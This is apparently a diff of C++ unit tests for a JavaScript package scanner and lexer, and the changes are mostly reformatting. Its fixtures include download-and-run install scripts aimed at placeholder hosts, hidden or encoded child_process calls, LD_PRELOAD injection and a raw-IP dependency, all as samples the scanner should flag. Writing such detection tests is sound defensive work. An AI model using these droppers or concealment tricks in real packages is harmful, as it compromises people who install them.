@@ -32,16 +32,40 @@ TEST(Lexer, TellsCodeFromCommentsStringsAndRegexLiterals) {
   };
   std::vector<Case> cases = {
       {"a = /https?:\\/\\/x/.exec(s) // http://y",
-       {{Tok::kIdent, "a"}, {Tok::kPunct, "="}, {Tok::kRegex, "/https?:\\/\\/x/"}, {Tok::kPunct, "."},
-        {Tok::kIdent, "exec"}, {Tok::kPunct, "("}, {Tok::kIdent, "s"}, {Tok::kPunct, ")"}}},
-      {"x = a / b / c", {{Tok::kIdent, "x"}, {Tok::kPunct, "="}, {Tok::kIdent, "a"}, {Tok::kPunct, "/"},
-                         {Tok::kIdent, "b"}, {Tok::kPunct, "/"}, {Tok::kIdent, "c"}}},
+       {{Tok::kIdent, "a"},
+        {Tok::kPunct, "="},
+        {Tok::kRegex, "/https?:\\/\\/x/"},
+        {Tok::kPunct, "."},
+        {Tok::kIdent, "exec"},
+        {Tok::kPunct, "("},
+        {Tok::kIdent, "s"},
+        {Tok::kPunct, ")"}}},
+      {"x = a / b / c",
+       {{Tok::kIdent, "x"},
+        {Tok::kPunct, "="},
+        {Tok::kIdent, "a"},
+        {Tok::kPunct, "/"},
+        {Tok::kIdent, "b"},
+        {Tok::kPunct, "/"},
+        {Tok::kIdent, "c"}}},
       {"/* eval(x) */ f('\\x65v\\u0061l', \"a\\\"b\")",
-       {{Tok::kIdent, "f"}, {Tok::kPunct, "("}, {Tok::kString, "eval"}, {Tok::kPunct, ","},
-        {Tok::kString, "a\"b"}, {Tok::kPunct, ")"}}},
+       {{Tok::kIdent, "f"},
+        {Tok::kPunct, "("},
+        {Tok::kString, "eval"},
+        {Tok::kPunct, ","},
+        {Tok::kString, "a\"b"},
+        {Tok::kPunct, ")"}}},
       {"`a${ {b: `c${d}`}.b }e`",
-       {{Tok::kTemplate, "a"}, {Tok::kPunct, "{"}, {Tok::kIdent, "b"}, {Tok::kPunct, ":"}, {Tok::kTemplate, "c"},
-        {Tok::kIdent, "d"}, {Tok::kTemplate, ""}, {Tok::kPunct, "}"}, {Tok::kPunct, "."}, {Tok::kIdent, "b"},
+       {{Tok::kTemplate, "a"},
+        {Tok::kPunct, "{"},
+        {Tok::kIdent, "b"},
+        {Tok::kPunct, ":"},
+        {Tok::kTemplate, "c"},
+        {Tok::kIdent, "d"},
+        {Tok::kTemplate, ""},
+        {Tok::kPunct, "}"},
+        {Tok::kPunct, "."},
+        {Tok::kIdent, "b"},
         {Tok::kTemplate, "e"}}},
       {"return /[/]x/g", {{Tok::kIdent, "return"}, {Tok::kRegex, "/[/]x/g"}}},
       {"'open", {{Tok::kString, "open"}}},
@@ -108,9 +132,12 @@ TEST(PreciseRules, EachRuleFiresOnItsBehaviourAndNotOnItsLookAlike) {
       {"HiddenApi", "const cp = require('child_process');\ncp['ex' + 'ec']('id');\n",
        "const cp = require('child_process');\ncp.exec('git status');\nconst m = /a(b)/.exec(s);\n"},
       {"EncodedName", "const m = require(Buffer.from('Y2hpbGRfcHJvY2Vzcw==', 'base64').toString());\n",
-       "const logo = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAAC0lEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';\n"},
+       "const logo = "
+       "'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAAC0lEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';"
+       "\n"},
       {"SilentProcess", "spawn('node', ['bg.js'], {detached: true, stdio: 'ignore'}).unref();\n",
-       "spawn(daemonPath, args, {detached: true, stdio: 'ignore'});\nspawn('node', ['x.js'], {stdio: 'inherit'});\n"},
+       "spawn(daemonPath, args, {detached: true, stdio: 'ignore'});\nspawn('node', ['x.js'], {stdio: "
+       "'inherit'});\n"},
       {"LibraryPreload", "spawn('sh', ['-c', 'LD_PRELOAD=/tmp/x.so ls']);\n",
        "/* LD_PRELOAD=/tmp/x.so ls */\nspawn('ls');\n"},
       {"SelfPublish",
@@ -121,7 +148,8 @@ TEST(PreciseRules, EachRuleFiresOnItsBehaviourAndNotOnItsLookAlike) {
       {"HiddenCode", "var a = 1;" + std::string(200, ' ') + "eval(x);\n", "var a = 1;\n\n\neval(x);\n"},
   };
   for (const RuleCase& c : cases) {
-    EXPECT_TRUE(rulesOf(scanFiles({{"index.js", c.fires}})).count(c.rule)) << c.rule << " should fire on\n" << c.fires;
+    EXPECT_TRUE(rulesOf(scanFiles({{"index.js", c.fires}})).count(c.rule)) << c.rule << " should fire on\n"
+                                                                           << c.fires;
     std::set<std::string> quiet = rulesOf(scanFiles({{"index.js", c.lookAlike}}));
     EXPECT_FALSE(quiet.count(c.rule)) << c.rule << " fired on the look-alike\n" << c.lookAlike;
   }
@@ -129,14 +157,15 @@ TEST(PreciseRules, EachRuleFiresOnItsBehaviourAndNotOnItsLookAlike) {
 
 TEST(PreciseRules, PlainLibraryCodeStaysSafe) {
   // What the standard rules trip over in ordinary packages.
-  Outcome o = scanFiles({{"package.json",
-                          "{\"name\":\"x\",\"homepage\":\"https://github.com/x/x\",\"dependencies\":{\"axios\":\"^1\"}}"},
-                         {"index.js",
-                          "// see https://example.org/docs\nconst re = /x/; re.exec(s);\n"
-                          "if (process.env.NODE_ENV !== 'production') console.warn('dev');\n"
-                          "const integrity = 'sha512-q2gI3Wybg3uWvJ8gJq9pZ4Lj5h1kFR3oVg3xqgQ2hQ3rZ8tq9pZ4Lj';\n"
-                          "module.exports = (u) => fetch(u).then((r) => r.json());\n"},
-                         {"dist/bundle.min.js", "!function(){" + std::string(3000, 'a') + "}();\n"}});
+  Outcome o = scanFiles(
+      {{"package.json",
+        "{\"name\":\"x\",\"homepage\":\"https://github.com/x/x\",\"dependencies\":{\"axios\":\"^1\"}}"},
+       {"index.js",
+        "// see https://example.org/docs\nconst re = /x/; re.exec(s);\n"
+        "if (process.env.NODE_ENV !== 'production') console.warn('dev');\n"
+        "const integrity = 'sha512-q2gI3Wybg3uWvJ8gJq9pZ4Lj5h1kFR3oVg3xqgQ2hQ3rZ8tq9pZ4Lj';\n"
+        "module.exports = (u) => fetch(u).then((r) => r.json());\n"},
+       {"dist/bundle.min.js", "!function(){" + std::string(3000, 'a') + "}();\n"}});
   EXPECT_EQ(o.status, "SAFE");
   EXPECT_EQ(o.score, 0);
 }
@@ -153,7 +182,8 @@ TEST(PreciseRules, InstallTimeContextFollowsScriptsAndLocalRequires) {
   EXPECT_TRUE(rulesOf(installed).count("InstallScript"));
 
   // The same library code that nothing runs at install time.
-  Outcome library = scanFiles({{"package.json", "{\"name\":\"x\"}"}, {"setup.js", setup}, {"lib/report.js", report}});
+  Outcome library =
+      scanFiles({{"package.json", "{\"name\":\"x\"}"}, {"setup.js", setup}, {"lib/report.js", report}});
   EXPECT_EQ(library.status, "SAFE");
 }
 
@@ -164,7 +194,8 @@ TEST(PreciseRules, InstallScriptsAndDependencySpecs) {
     std::string status;
   };
   std::vector<Case> cases = {
-      {R"({"scripts":{"postinstall":"wget http://dl.example.org/b && chmod +x b && ./b"}})", "Dropper", "BLOCKED"},
+      {R"({"scripts":{"postinstall":"wget http://dl.example.org/b && chmod +x b && ./b"}})", "Dropper",
+       "BLOCKED"},
       {R"({"scripts":{"preinstall":"node -e \"require('child_process').exec('curl http://x.example.org/s | sh')\""}})",
        "Dropper", "BLOCKED"},
       {R"({"dependencies":{"a":"http://198.51.100.4:8080/a.tgz"}})", "UrlDependency", "BLOCKED"},
